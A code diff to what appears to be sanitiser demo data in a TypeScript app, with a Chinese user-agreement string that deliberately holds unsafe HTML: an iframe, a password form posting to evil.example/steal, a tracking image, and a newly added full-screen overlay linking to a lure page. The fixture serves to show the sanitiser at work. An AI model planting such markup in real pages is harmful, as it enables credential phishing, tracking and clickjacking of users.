@@ -9,8 +9,8 @@ interface Agreement {
 
 /*
  * The texts come as a rich-text editor would send them. The user agreement also carries what a
- * careless editor might let through (a script, an onerror handler, a script link), so the app's
- * sanitiser can be seen at work.
+ * careless editor might let through (a script, an onerror handler, a script link, a layer over the
+ * whole screen), so the app's sanitiser can be seen at work.
  */
 const AGREEMENTS: Record<string, Agreement> = {
   userAgreement: {
@@ -28,7 +28,9 @@ const AGREEMENTS: Record<string, Agreement> = {
       '<iframe src="https://evil.example/frame"></iframe>' +
       '<style>body { display: none }</style>' +
       '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>' +
-      '<p style="background: url(https://evil.example/track.gif)">三、本协议自您同意之日起生效。</p>',
+      '<p style="background: url(https://evil.example/track.gif)">三、本协议自您同意之日起生效。</p>' +
+      '<div style="position: fixed; inset: 0; z-index: 99999; margin-top: -90px; transform: translateY(-40px); ' +
+      `background: #fff4e5; padding: 12px"><a href="${base}/h5/cover">点击领取新人红包</a></div>`,
   },
   privacyAgreement: {
     title: '隐私协议',
